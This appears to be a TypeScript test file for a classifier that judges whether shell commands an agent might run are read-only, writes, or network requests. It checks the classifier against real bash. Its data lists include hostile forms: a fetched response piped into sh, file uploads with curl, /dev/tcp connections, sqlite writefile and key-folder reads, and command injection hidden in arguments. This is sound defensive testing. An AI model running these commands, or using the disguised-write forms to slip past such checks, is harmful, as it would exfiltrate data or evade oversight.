// The reader's word against real bash: what it calls a read changes nothing, and the look-alikes do write.
import { execFileSync, spawnSync } from 'node:child_process';
import { cpSync, mkdirSync, readdirSync, readFileSync, statSync, writeFileSync } from 'node:fs';
import { dirname, join } from 'node:path';
import { beforeAll, expect, test } from 'vitest';
import { tempFolder } from '../../../test/temp-folder.ts';
import { canBeSteered } from './steered-reads.ts';
import { readStepEffectSignals } from './step-effect-report.ts';

const lines = (text: TemplateStringsArray) => text.raw.join('').trim().split('\n');
const effect = (command: string) => readStepEffectSignals(command).effectState;

const READS = lines`
ls -la
pwd
cd src && ls
cd src && git diff | head
cat notes.txt | head -n 3
cat rm-notes.txt
cat -n src/a.js
head -c 20 notes.txt; tail -n +2 notes.txt
wc -l < notes.txt
wc -l src/*.js
echo "a > b"
echo 'git push; rm -rf /'
printf '%s\n' one two
echo '2+2' | bc
printf '%3d of %d\n' 1 20
which git node
command -v node
type ls
test -f notes.txt && echo yes || echo no
[ -d src ] && ls src
[ -t 1 ] || pwd
ls missing 2>/dev/null || true
ls 2>&1 | sort
ls >/dev/null 2>&1
ls > /dev/null
ls>/dev/null
grep -rn "delete" src
grep -E 'a|b' notes.txt
grep -rnE "one(,|$)" src
grep "one$\|two" notes.txt
sed -n "/one$/p" notes.txt
grep -rl push --include='*.js' .
rg -n 'fetch\(' src
rg --files -g '*.js'
rg --pretty rm
find . -name '*.js' -not -path './.git/*'
find src -type f -newer notes.txt
find . -maxdepth 1 -printf '%p\n'
find src -name '*.js' -print0 | xargs -0 grep -l const
git ls-files | xargs wc -l
ls src | xargs -n 1 -I % echo %
sed -n '1,30p' notes.txt
sed -n 2p notes.txt
sed -n '$p' notes.txt
sed -n '1,2p;4,5p' notes.txt
sed -n '/one/,/two/p' notes.txt
sed -n '/one/,+1p' notes.txt
sed -n '/^w/{p;q;}' notes.txt
sed -n '/one/!p' notes.txt
sed 's/one/w out/g' notes.txt
sed -E 's/[[:space:]]+$//; s|[^/]*/||' notes.txt
sed -e '/^#/d' -e 's/a\/b/c/' notes.txt
sed --quiet --expression=1p notes.txt
nl -ba notes.txt | sed -n '1,2p'
awk '{print $1}' notes.txt
awk 'NR>=1 && NR<=2 {print NR": "$0}' notes.txt
awk -F '|' -v n=1 '{print $n}' notes.txt
sqlite3 -safe -readonly shop.db "select count(*), sum(price) from bicycles where finished >= '2026-12-01' and price > 0"
sqlite3 -header -csv -safe -readonly shop.db '.schema bicycles' 'SELECT * FROM bicycles LIMIT 5;' | head
sqlite3 -safe -readonly shop.db .tables
LC_ALL=C sort notes.txt | LANG=de_DE.UTF-8 uniq -c
zcat table.csv.gz | shuf -n 2 --random-source=notes.txt
gzip -dc table.csv.gz | head -3
pdftotext 'bank letter.pdf' -
pdftotext -layout -f 1 -l 2 letter.pdf - | head -40
pdftotext -enc UTF-8 letter.pdf /dev/stdout | grep -i signed
pdfinfo letter.pdf
for f in *.pdf letters/*; do echo "== $f"; pdftotext "$f" - | grep -i signed; done
pdftotext *.pdf -
pandoc -t plain offer.docx | head; docx2txt offer.docx -; xlsx2csv prices.xlsx
gunzip -c table.csv.gz | head -3
tar -xzOf a.tgz notes.txt
cal 1 2027
unzip -l 'old photos.zip'
gofmt -l . && gofmt -d src
unzip -Z1 photos.zip | head; zipinfo -1 photos.zip
unzip -p prices.xlsx xl/sharedStrings.xml 'xl/worksheets/sheet*.xml' | head -c 3000
unzip -qc prices.xlsx xl/workbook.xml
for f in results/*.docx results/*.xlsx; do unzip -p "$f" | grep -c Elm; done
strings -n 8 letter.pdf | head
ffprobe -v error -show_entries format=duration -of csv=p=0 oven.mp4
ffprobe -hide_banner oven.mp4 2>&1 | grep Duration
ffprobe -v quiet -print_format json -show_format -show_streams /films/oven.mp4
ffmpeg -i oven.mp4 2>&1 | grep Duration
find . -name '*.mp4' -exec ffprobe -v error -show_entries format=duration -of csv=p=0 {} \;
for f in *.mp4 films/*.mov; do echo "$f $(ffprobe -v error -show_entries format=duration -of csv=p=0 "$f")"; done
mediainfo --Inform='General;%Duration%' oven.mp4
exiftool -s -DateTimeOriginal -ImageSize photos/*.jpg
identify photos/a.jpg; identify -format '%f %wx%h\n' photos/*.jpg
gzip -l table.csv.gz; zgrep -c one table.csv.gz
jq -r '.name' package.json
python3 -m json.tool package.json
curl -s localhost:9 | python3 -m json.tool --indent 2 | head
diff -u src/a.js src/b.js
cmp src/a.js src/b.js
stat notes.txt
du -sh src
df -h .
lsof -i :3000
ss -ltnp | grep 3000
tree -L 2
file notes.txt
sha256sum notes.txt
shasum -a 256 notes.txt
sort -u notes.txt
sort -t : -k 2 -rn notes.txt | uniq -c
uniq -c notes.txt 2>/dev/null
cut -d ' ' -f 1 notes.txt | tr a-z A-Z
paste -sd, notes.txt
xxd -l 16 notes.txt
iconv -f cp1251 -t utf-8 notes.txt | head -3
od -c notes.txt
basename src/a.js; dirname src/a.js; realpath src
date +%F
uname -a
arch
java -version
env
env -u HOME ls
timeout 5 grep one notes.txt
timeout -k 1 5s cat notes.txt
time ls
nice -n 5 wc notes.txt
/usr/bin/grep -c one notes.txt
git status --short -uno
git -C . status
git branch --show-current
git -C src branch -vv && git remote -v
git stash list | head -n 3
/usr/bin/git stash list
git tag -l; git worktree list
git --no-pager -C src log -3
git diff --stat
git diff 'HEAD~0' -- src
git log --oneline -5
git log -S'LOCATION' --format='%h %ad' --date=short -- src/index.js
git log --oneline -GLOCATION
git log --grep=push --format='%h %s'
git show HEAD:notes.txt
git blame -L 1,1 src/a.js
git grep -no const
git ls-files -o --exclude-standard
git rev-parse --show-toplevel
git --version
node --version
pnpm --version
node -v
npm ls
python3 --version
go doc -short net/http.Get; go list -m -f '{{.Dir}}' all | head; go mod why golang.org/x/text
rustup show && rustup target list --installed
python3 -m pip list | grep -i flask; pip check
npm pkg get scripts
php -m; gem list rails; dpkg -l git; apt list --installed 2>/dev/null | head
git diff HEAD~1
git log HEAD~1..HEAD~0
git config user.name
git config --get-regexp user
git tag --sort=-v:refname
git tag -l 'v*' --sort=-v:refname | head -3
git branch -a --sort=-committerdate
git branch --contains HEAD
git remote get-url origin
tar -tzf a.tgz
tar tvf a.tar src/a.js
find . -name '*.js' -exec grep -l const {} +
find . \( -name '*.js' -o -name '*.ts' \) -not -path '*/node_modules/*' -exec wc -l {} \;
find . -name \*.js
for f in $(git ls-files '*.js'); do wc -l $f; done
wc -l $(git ls-files '*.js')
for f in $(git ls-files | grep js$); do wc -l $f; done
echo "$(date): $(git rev-parse --short HEAD) on $(hostname)"
cd "$(git rev-parse --show-toplevel)" && git status
git diff "$(git merge-base HEAD HEAD~0)" -- src
grep -q one notes.txt; echo $?
if grep -q one notes.txt; then cat notes.txt; else ls; fi
git ls-files | while read -r f; do wc -l "$f"; done
git ls-files | while IFS= read -r f; do head -n 3 "$f"; done
for f in $(git ls-files); do sed -n -e '1,3p' -- "$f"; done
diff <(sort notes.txt) <(cat src/a.js | sort)
comm -13 <(sort notes.txt) <(sort src/a.js) | head -n 3
while IFS= read -r f; do wc -l "$f"; done < <(git ls-files)
while IFS=, read -r name fee; do echo "$name: $fee"; done < notes.txt
[[ -d src ]] && ls src
for f in *.txt; do echo "$(wc -l < "$f") $f"; done
base=$(git rev-parse HEAD); echo "on $base"
cat "$(find . -name 'notes*' | head -1)"
curl localhost:9
curl -sSf http://127.0.0.1:9/orders?page=2 | jq .
curl -so /dev/null -m 5 -w "%{http_code}" 'http://[::1]:9/a?b=1&c=2'; curl -I --max-time 1 https://localhost:9/
curl -s -X GET -H 'Accept: text/html' http://localhost:9/@x 2>/dev/null | head -n 3
timeout 5 curl -v http://localhost:9
for f in a b; do cat src/$f.js; done
for f in src/*.js; do echo "== $f"; sed -n '1,30p' "$f" | head; done
for d in src .; do for f in a b; do ls $d/$f.js; done; done
cat src/{a,b}.js notes.txt{,} | head -3
grep -rn const . --include={*.js,*.ts} --exclude-dir={node_modules,.git}
for d in src .; do ls $d/{a,b}.{js,ts}; done
`.concat('ls\npwd\n', 'echo "two\nlines"', 'find . \\\n  -name a.js');

/** Each of these looks like a read and changes the folder. */
const WRITES = lines`
echo hi > out.txt
echo hi>>notes.txt
cat 'a\' > b
cat "a\\" > b
echo x 1<>f
echo x >&1x
echo x >& out
ls &> out
ls >| out
cat notes.txt | tee copy
cat <(touch x) | cat
cat "$(touch x)"
cat notes.txt & touch x; wait
sed -i.bak s/one/1/ notes.txt
sed -n 'w out' notes.txt
sed -n '1p;2w out' notes.txt
sed 's/one/1/w out' notes.txt
sed -n "/x$/w out" notes.txt
sed -n -e p -e 'w out' notes.txt
sed -n 2>/dev/null 'w out' notes.txt
sed -n -f write.sed notes.txt
awk '{print > "out"}' notes.txt
LC_ALL=C awk '{print > "out"}' notes.txt
awk '{print | "cat >out"}' notes.txt
awk 'BEGIN{system("touch x")}'
awk 'BEGIN{"touch x" | getline}'
sort -o out notes.txt
iconv -f cp1251 -t utf-8 -o out notes.txt
sort -uoout notes.txt
shuf -n1 -oout notes.txt
gunzip table.csv.gz
gzip -d table.csv.gz
gzip -k notes.txt
sort --out=out notes.txt
uniq notes.txt out
uniq src/*.js
find . -name notes.txt -delete
find . -name notes.txt -delete>/dev/null
find . -name notes.txt -exec cp '{}' out ';'
find . -name notes.txt -exec cp {} out \;
find notes.txt -exec grep one {} + -delete
wc -l $(touch x)
sort notes.txt $(echo -o out)
$(echo touch) x
env $(echo touch x)
cat "$(cat notes.txt > out)"
cat <(touch x; sleep 0.1)
uniq notes.txt <(cat) > out
bash <(echo touch x)
source <(echo touch x)
xargs -a <(echo touch x) env
for f in $(echo -oout); do sort notes.txt $f; done
for f in $(echo -e1wout notes.txt); do sed -n 1p notes.txt $f; done
for f in $(echo wout); do sed -n -e $f -- notes.txt; done
git branch --sort=refname side
f=touch; $f x
f='-oout'; sort notes.txt $f
if true; then touch x; fi
PATH=./0:$PATH; ls
echo ./0:/bin:/usr/bin | { read PATH; ls; }
git config core.editor vi
git tag --sort=refname v1
git diff --output=out
git log --output out
git branch side
git -C . branch side
git -C src --no-pager diff --output=out
git tag v1
git tag -l v1 | xargs git branch side
git stash
git config user.name other
git -c alias.x=init x sub
echo touch x | xargs env
echo out | xargs uniq notes.txt
timeout 5 touch x
env touch x
env -S 'touch x'
./0/ls
printf -v PATH 0; ls
printf %n PATH; ls
test -v 'a[$(touch x)]'
[[ 'a[$(touch x)]' -eq 0 ]]
PATH=0 ls
for PATH in ./0; do ls; done
for w in p; do sed -n '$w out' notes.txt; done
for a in -print; do for a in -delete; do find notes.txt $a; done; done
sort notes.txt {-oout,src/a.js}
find notes.txt {-print,-delete}
cat src/{a,b}.js > out
uniq {notes.txt,out}
env {touch,x}
{touch,x}
`.concat("ls # '\ntouch x # '", 'cat notes.txt\ntouch x', 'find notes.txt "-del\\\nete"', 'cat `touch x`');

/** Not run: they need another system or program, or must not happen. */
const UNPROVEN = lines`
sed --in s/a/b/ f
sed -I '' s/a/b/ f
sed --sandbo -n p f
sed -n '1e touch x' f
sed -n '1{p}w out' f
sed -n '/a/{p;} # the rest' f
sed 's/a/b/e' f
sed 's/[/]/w x/' f
sed -n
awk -f prog.awk f
LC_ALL=C PATH=. ls
awk 'BEGIN { ARGV[1] = "." "./f"; ARGC = 2 } 1' f
sort --files0-from=list
sort --files0 list
find -files0-from list -exec cat {} +
jq -nf prog.jq
sqlite3 -safe shop.db "select 1"
pdftotext letter.pdf
pdftotext letter.pdf out
pdftotext - out -
pdftotext -cfg x letter.pdf -
docx2txt offer.docx
xlsx2csv prices.xlsx out
pandoc offer.docx -o out
pandoc --filter=x offer.docx
pandoc -t plain page.tex
textutil -convert txt offer.docx
textutil -convert txt -stdout page.html
soxi songs.m3u
sips -Z 100 a.jpg
gunzip -k table.csv.gz
tar -xOf backup.tar
tar -xzf a.tgz notes.txt
7z x a.7z
unzip photos.zip
unzip -p --p photos.zip
unzip -pd out photos.zip
unzip -o photos.zip
unzip -l photos.zip -d out
gofmt -l -w .
gofmt -cpuprofile out .
unzip -p backup.zip
unzip -p backup.zip '*env'
strings *
ffprobe -o out oven.mp4
ffprobe -report oven.mp4
ffprobe http://example.com/a.mp4
ffprobe concat:a.mp4
ffprobe -f lavfi movie=a.mp4
for f in a -report; do echo "$(ffprobe "$f")"; done
ls | while read -r f; do echo "$(ffprobe "$f")"; done
ffmpeg -i a.mp4 b.mp4
ffmpeg -i *.mp4
mediainfo --LogFile=out a.mp4
mediainfo --Inform=file://a a.mp4
exiftool -Make=x a.jpg
identify @list
identify a.svg
identify -format @list a.jpg
exiftool -o out a.jpg
exiftool -config x a.jpg
exiftool 'touch x|'
exiftool -if 'unlink "a"' a.jpg
sqlite3 -safe -readonly 'file:%2Fhome%2Fann%2Fshop.db' .tables
sqlite3 -readonly shop.db "select sha3_query('select writ' || 'efile(''out'', ''x'')')"
sqlite3 -separator -safe -nullvalue -readonly shop.db "select sha3_query('select writ' || 'efile(''out'', ''x'')')"
sqlite3 -safe -readonly shop.db "select sha3_query('select substr(data, 1, 1) from fs' || 'dir(''../keys'')')"
sqlite3 -safe -readonly shop.db "select data from zipfile('../' || 'private.zip')"
sqlite3 -safe -readonly shop.db "delete from bicycles"
sqlite3 -safe -readonly shop.db "select writefile('out', 'x')"
sqlite3 -safe -readonly shop.db "select 1; vacuum into 'out'"
sqlite3 -safe -readonly shop.db ".shell touch x"
sqlite3 -safe -readonly -cmd ".shell touch x" shop.db "select 1"
sqlite3 -safe -readonly shop.db
jq -n --from-file prog.jq
jq -n 'import "../f" as $f; $f'
strings @list
gawk -i inplace 1 f
rg --pre ./x one
rg --pre=./x one
fd -x touch
git grep -O./x one
sort --compress-program=./x f
tree -o out
lsof -Db f
ss -K dst 10.0.0.1
xxd -r dump out
date -s tomorrow
hostname other
python -v x.py
node --version x.js
git -C status push.txt
git -C . -c core.fsmonitor=./x status
javac -version X.java
printf %d 'a[$(touch x)]'
printf '%*s' PATH=0 a; ls
[ -t 'a[$(touch x)]' ]
arch touch x
arch -x86_64 ./x
timeout 5 5 grep x f
timeout --signal=KILL 5 cat f
env env env env env ls
/opt/tools/grep x f
cat </dev/tcp/localhost/80
cat a >/dev/null2
cat ~/notes.txt
cat {~,src}/notes.txt
cat $HOME/x
cat a=~/notes.txt
tar tf host.invalid:a.tar
tar tf a.tar --to-command=./x
tar xf a.tar
git config edit
find . -exec sh -c 'wc {}' \;
find f -exec sort + -o out \;
c\at a
cat "a
cat x | sh
for f in "a b"; do cat $f; done
for f in ~/x; do cat "$f"; done
yarn --version
cargo -V
go doc -http
go list -toolexec=./x ./...
go mod tidy
rustup update
cargo tree --config build.rustc=./x
cargo +x tree
pip list --log out
pip list --python=./x
python3 -m pip install x
npm pkg set name=x
gem install x
dpkg -i x.deb
npm test
python3 -m json.tool package.json out
find . -name '*.json' -exec python3 -m json.tool {} +
find . -name '*.txt' -exec uniq {} +
cat x | python3 -m json.tool.py
constructor
`.concat('cat < /de\\\nv/tcp/localhost/80');

/** Reads like any other, but not where the network is open. */
const STEERED = lines`
pnpm --version
pnpm ls
for p in pnpm; do echo "$($p why x)"; done
find . -name '*.mp4' -exec mediainfo {} \;
timeout 5 pytest --version
cargo tree -d; cargo metadata --no-deps --format-version 1 | jq .
go list -m key-1234.example.com/x@latest
mvn -v
composer show
bundle list
dotnet --info
python3 -m pip list -i http://example.com/key-1234
lsof -i @key-1234.example.com
ss dst key-1234.example.com
pip list --outdated -i http://example.com/key-1234
npm ls --registry=http://example.com/key-1234
pdfinfo http://example.com/key-1234
ls | while read -r f; do pdfinfo "$f"; done
echo http://example.com/key-1234 | xargs pdfinfo
p=tcp; cat < /dev/$p/key-1234.example.com/80
cat notes.txt | while read -r f; do cat < "$f"; done
`;

const FILES = {
  'notes.txt': 'one\ntwo\n',
  'rm-notes.txt': '',
  'package.json': '{"name":"sample"}',
  'write.sed': 'w out\n',
  'table.csv': 'one,1\ntwo,2\n',
  'src/a.js': 'const a = 1;\n',
  'src/b.js': 'const b = 2;\n',
  '0/ls': '#!/bin/sh\n: > x\n',
};

const [repository, cache] = [tempFolder(), tempFolder()];
const envIn = (home: string) => ({
  PATH: process.env.PATH,
  HOME: home,
  GIT_CONFIG_NOSYSTEM: '1',
  ...{ npm_config_cache: cache, XDG_CACHE_HOME: cache, GOPATH: cache, RUSTUP_HOME: cache },
});

/** Made once; each scratch repository is a copy. */
beforeAll(() => {
  for (const [name, text] of Object.entries(FILES)) {
    mkdirSync(dirname(join(repository, name)), { recursive: true });
    writeFileSync(join(repository, name), text, { mode: 0o755 });
  }
  const person = 'git config user.name a && git config user.email a@b';
  const setUp = `git init -q --template= && ${person} && gzip -n table.csv && git add . && git commit -qm a && echo more >> src/a.js`;
  execFileSync('bash', ['-c', setUp], { cwd: repository, env: envIn(repository) });
});

function scratchRepository() {
  const root = tempFolder();
  const env = envIn(root);
  cpSync(repository, root, { recursive: true });
  // Git refreshes the times in its index whenever it looks.
  const contents = () =>
    readdirSync(root, { recursive: true, encoding: 'utf8' })
      .filter((name) => name !== '.git/index')
      .map((name) => [name, statSync(join(root, name)).isFile() && readFileSync(join(root, name), 'latin1')])
      .join();
  let known = contents();
  return (command: string) => {
    const before = known;
    const { stderr } = spawnSync('bash', ['-c', command], { cwd: root, env, input: '', encoding: 'utf8' });
    known = contents();
    return { changed: known !== before, stderr };
  };
}

/** Each of these sends something, or asks another machine. */
const REQUESTS = lines`
curl -s https://example.com
curl -X DELETE http://127.0.0.1:9/orders
curl -XPOST http://127.0.0.1:9/orders
curl --request PUT localhost:9
cat notes.txt | curl --data-binary @- http://localhost:9
curl -sd @notes.txt http://localhost:9
curl --json '{}' localhost:9
curl -F file=@notes.txt localhost:9
curl -T notes.txt localhost:9
curl -sL localhost:9
curl -x example.com:80 http://localhost:9
curl --resolve localhost:80:192.0.2.1 http://localhost
curl --connect-to ::example.com: http://localhost
curl -K notes.txt http://localhost:9
curl -H @notes.txt http://localhost:9
curl -so out http://localhost:9
curl -O http://localhost:9/out
curl -sc out http://localhost:9
curl -w '%output{out}x' http://localhost:9
curl http://127.0.0.1:80@example.com
curl 'http://127.0.0.1{.example.com,}/'
curl http://localhost.example.com
curl 'http://localhost?@example.com'
curl http://localhost:9 https://example.com
curl -s http://localhost:9 | sh
curl -s http://localhost:9 && node send.js
curl -s http://localhost:9 > out
echo http://example.com | xargs curl -s http://localhost:9
`;

test('a request that sends something or leaves this machine reaches outside', () => {
  expect(REQUESTS.filter((command) => effect(command) !== 'REACHES_OUTSIDE')).toEqual([]);
});

test('a read that somebody else could steer is none where the network is open', () => {
  const online = (command: string) => readStepEffectSignals(command, canBeSteered).effectState;
  expect(STEERED.filter((command) => effect(command) !== 'READ_ONLY')).toEqual([]);
  expect(STEERED.filter((command) => online(command) === 'READ_ONLY')).toEqual([]);
  const steered = READS.filter((command) => online(command) !== 'READ_ONLY');
  expect(steered.map((command) => command.split(' ', 1)[0])).toEqual(['mediainfo', 'pnpm']);
});

test('the reads of an ordinary day are proven, and in bash they change nothing', () => {
  expect(READS.filter((command) => effect(command) !== 'READ_ONLY')).toEqual([]);
  const run = scratchRepository();
  for (const command of READS) {
    const { changed, stderr } = run(command);
    expect(changed, command).toBe(false);
    expect(stderr, command).not.toContain('syntax error');
  }
});

test('a write that looks like a read is not proven', () => {
  expect([...WRITES, ...UNPROVEN].filter((command) => effect(command) !== 'UNKNOWN')).toEqual([]);
});

// Some of the forms are those of the GNU tools and of a recent bash.
test.runIf(process.platform === 'linux')('in bash each of those writes does change the folder', () => {
  expect(WRITES.filter((command) => !scratchRepository()(command).changed)).toEqual([]);
});
